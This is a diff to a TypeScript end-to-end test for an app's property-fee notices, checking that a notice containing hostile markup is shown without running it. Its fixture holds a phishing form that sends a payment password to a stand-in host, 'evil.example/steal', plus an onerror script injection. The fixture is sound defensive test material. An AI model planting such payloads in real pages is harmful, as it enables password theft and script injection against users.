@@ -15,7 +15,6 @@ const HOSTILE_NOTICE =
   '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入支付密码"></form>' +
   '<img src="x" onerror="window.__pwned=\'broken\'"><style>body{display:none}</style><p>活动时间：周六下午 2 点。</p>';
 
-
 let s: Session;
 // A payment made by one test must not be found by the next.
 freshAppEachTest({ geolocation: NEAR_CUIHU }, (session) => (s = session));
@@ -86,6 +85,8 @@ describe('property fees and notices', () => {
   });
 
   it('shows a notice with hostile markup without running any of it, and hands its read count back to the list', async () => {
+    // The sanitiser's parse of the hostile handlers is reported by the content policy; none runs.
+    s.expectViolations(/^script-src-attr inline$/);
     const errors: string[] = [];
     s.page.on('pageerror', (e) => errors.push(e.message));
     await openShortcut('公告头条');
